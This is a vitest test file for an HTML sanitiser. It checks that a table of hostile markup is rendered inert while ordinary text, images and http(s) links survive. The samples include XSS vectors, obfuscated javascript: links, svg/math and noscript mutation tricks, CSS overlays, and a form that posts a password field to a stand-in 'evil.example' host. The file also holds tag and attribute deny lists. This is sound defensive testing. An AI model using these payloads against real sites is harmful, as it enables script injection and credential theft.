/*
 * Runs markup through the sanitiser, parses the result again in a detached element and judges the
 * DOM that comes out, not the returned text. One table of hostile samples shares a single
 * inertness check, and further cases prove that ordinary content survives, so dropping everything
 * would not pass. The style filter and the text escaper are also called directly, where their
 * exact output matters.
 */
import { describe, expect, it } from 'vitest'
import { escapeHtml, filterStyle, sanitizeHtml } from './sanitizeHtml'

/** Parses sanitised output the way the viewer shows it. */
function render(html: string): HTMLElement {
  // Parsing the output a second time matters for the mutation samples: text that looks harmless in
  // one context can turn into elements when it is parsed again.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

/**
 * Matches anywhere in the style text, so "margin-top" trips it through "top". A sample whose kept
 * style has margins would fail `expectInert` even though `filterStyle` allows them.
 */
const COVERING =
  /position|z-index|inset|top|left|right|bottom|transform|opacity|pointer-events|display|visibility/

/** Everything that could run code, send a request elsewhere or cover the page. */
function expectInert(box: HTMLElement): void {
  // One surviving element from this list fails the sample, wherever it is nested.
  const forbidden =
    'script, iframe, frame, frameset, object, embed, form, input, button, textarea, select, style, link, meta, base, svg, math, template, label, area, map'
  expect(box.querySelectorAll(forbidden)).toHaveLength(0)
  // Visits every remaining element, because an allowed tag can still carry a harmful attribute.
  for (const el of box.querySelectorAll('*')) {
    for (const attr of Array.from(el.attributes)) {
      // The second argument names the tag and attribute in the failure message, which the bare
      // pattern would not reveal.
      expect(attr.name, `${el.tagName} ${attr.name}`).not.toMatch(/^on/i)
      // `class` and `id` would let content pick up the app's own styles, as in the "van-overlay"
      // sample; `srcset` would load an address that the `src` check below never sees.
      expect(['class', 'id', 'name', 'srcset', 'action', 'formaction', 'target']).not.toContain(attr.name)
    }
    const href = el.getAttribute('href')
    // A link without `href` passes, since `getAttribute` gives null. One that keeps it must be
    // absolute, so "/pages/login/login" may not survive.
    if (href !== null) expect(href).toMatch(/^https?:\/\//)
    const src = el.getAttribute('src')
    // Looser than the `href` rule: relative sources such as "x" or "/a.png" are allowed, and only
    // script schemes are refused.
    if (src !== null) expect(src).not.toMatch(/^\s*(javascript|vbscript):/i)
    const style = el.getAttribute('style')
    if (style !== null) expect(style).not.toMatch(COVERING)
  }
}

describe('sanitizeHtml with hostile markup', () => {
  // Each row is a label and its markup. Some hide the danger from a plain text search: "&#x09;"
  // decodes to a tab that URL parsing drops, and the doubled backslash in "p\\osition" reaches CSS
  // as an escape that still spells "position". The mutation rows tuck an image tag inside a
  // `title`, where it stays text unless the parser closes the surrounding element early.
  it.each([
    ['an image error handler', '<img src=x onerror="window.__pwned=true">'],
    ['a script element', '<p>a</p><script>window.__pwned=true</script>'],
    ['a script link', '<a href="javascript:window.__pwned=true">点我</a>'],
    ['an entity-encoded script link', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['a vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['a relative link into the app', '<a href="/pages/login/login">x</a>'],
    ['a script inside svg', '<svg><script>window.__pwned=true</script></svg>'],
    ['an svg handler', '<svg onload="window.__pwned=true"><circle r="5"/></svg>'],
    [
      'svg animate into a link',
      '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>',
    ],
    ['a frame', '<iframe src="javascript:parent.__pwned=true"></iframe>'],
    ['a frame with srcdoc', '<iframe srcdoc="<script>parent.__pwned=true</script>"></iframe>'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
    [
      'a form',
      '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>',
    ],
    ['a style element', '<p>x</p><style>body{display:none}.qv-page{visibility:hidden}</style>'],
    [
      'a fixed overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:red" onclick="window.__pwned=true">遮罩</div>',
    ],
    [
      'an absolute overlay',
      '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9">x</div>',
    ],
    ['an escaped property name', '<div style="p\\osition:fixed;top:0">x</div>'],
    [
      'a transform and opacity',
      '<p style="transform:translateY(-500px);opacity:0;pointer-events:none">x</p>',
    ],
    ['a background url', '<p style="background:url(javascript:alert(1)) red">x</p>'],
    ['an app class name', '<div class="van-overlay qv-page" id="app">x</div>'],
    ['a label for an app control', '<label for="app">x</label>'],
    ['math with a script link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    [
      'the math mutation trick',
      '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
    ],
    ['the noscript mutation trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    [
      'a details toggle handler',
      '<details open ontoggle="window.__pwned=true"><summary>x</summary></details>',
    ],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['a base element', '<base href="https://evil.example/"><a href="https://a.example/">x</a>'],
    ['an image map', '<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"></map>'],
    ['a template', '<template><img src=x onerror=alert(1)></template>'],
    ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['an image srcset', '<img src="/a.png" srcset="https://evil.example/track.png 2x">'],
    ['autofocus with a handler', '<div tabindex="0" autofocus onfocus="alert(1)">x</div>'],
  ])('%s stays inert', (_name, html) => {
    // Asserts only what must be absent; what has to remain is checked by the next group.
    expectInert(render(html))
  })
})

describe('sanitizeHtml keeps ordinary content', () => {
  it('keeps text, structure, images and http(s) links', () => {
    const box = render(
      '<h3>标题</h3><p>第一段<strong>重点</strong></p><ul><li>一</li></ul>' +
        '<table><tr><td>格</td></tr></table><img src="/static/images/a.png" alt="图" width="100">' +
        '<a href="https://example.com/x?a=1">原文</a><a href="http://example.com/">旧</a>',
    )
    expect(box.querySelector('h3')?.textContent).toBe('标题')
    expect(box.querySelector('strong')?.textContent).toBe('重点')
    expect(box.querySelector('td')?.textContent).toBe('格')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/static/images/a.png')
    const links = Array.from(box.querySelectorAll('a'))
    // Query string and scheme come back unchanged, in document order; plain http is accepted
    // beside https.
    expect(links.map((a) => a.getAttribute('href'))).toEqual([
      'https://example.com/x?a=1',
      'http://example.com/',
    ])
    // The input links have no `rel`, so the sanitiser adds it: the opened page gets neither a
    // `window.opener` handle nor a referrer.
    expect(links.every((a) => a.getAttribute('rel') === 'noopener noreferrer')).toBe(true)
  })

  // Only the address goes. The anchor stays in place with its text, so a reader still sees that an
  // attachment was mentioned.
  it('keeps the text of a link whose address it drops', () => {
    const link = render('<a href="javascript:alert(1)">附件</a>').querySelector('a')
    expect(link?.hasAttribute('href')).toBe(false)
    expect(link?.textContent).toBe('附件')
  })

  // Filtering works per declaration: three of the five survive, and one bad property does not cost
  // the others.
  it('keeps formatting styles and drops the covering ones from the same attribute', () => {
    const p = render(
      '<p style="color:red;position:fixed;font-size:16px;z-index:9;text-align:center">x</p>',
    ).querySelector('p')
    const style = p?.getAttribute('style') ?? ''
    // The input has no space after the colon, so the expected text shows that declarations are
    // written out anew rather than copied. `toContain` leaves their order open.
    expect(style).toContain('color: red')
    expect(style).toContain('font-size: 16px')
    expect(style).toContain('text-align: center')
    expect(style).not.toMatch(/position|z-index/)
  })

  // The attribute itself must go, not stay behind as an empty `style=""`.
  it('drops a style attribute with nothing allowed left', () => {
    expect(
      render('<p style="position:fixed;z-index:1">x</p>').querySelector('p')?.hasAttribute('style'),
    ).toBe(false)
  })

  // Numbers are not converted here: 42 gives "", whereas `escapeHtml` turns 12 into "12".
  it.each([undefined, null, 42, {}])('answers "" for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('filterStyle', () => {
  // Shorthands come back as longhands: "0 4px" means 0 for top and bottom and 4px for left and
  // right, with the bare 0 written as 0px. When nothing is allowed, or the input is blank, the
  // result is an empty string.
  it.each([
    ['color: red; position: absolute', 'color: red'],
    ['margin: 0 4px', 'margin-top: 0px; margin-right: 4px; margin-bottom: 0px; margin-left: 4px'],
    ['top: 0; left: 0; z-index: 10', ''],
    ['   ', ''],
  ])('%j keeps %j', (input, kept) => {
    expect(filterStyle(input)).toBe(kept)
  })
})

describe('escapeHtml', () => {
  // The quote row also guards against double escaping: if "&" were replaced after the quotes,
  // "&quot;" would come out as "&amp;quot;". Null gives empty text rather than the word "null".
  it.each([
    ['<img src=x onerror=alert(1)>', '&lt;img src=x onerror=alert(1)&gt;'],
    [`"a" & 'b'`, '&quot;a&quot; &amp; &#39;b&#39;'],
    [null, ''],
    [12, '12'],
  ])('%j becomes %j', (input, escaped) => {
    expect(escapeHtml(input)).toBe(escaped)
  })
})
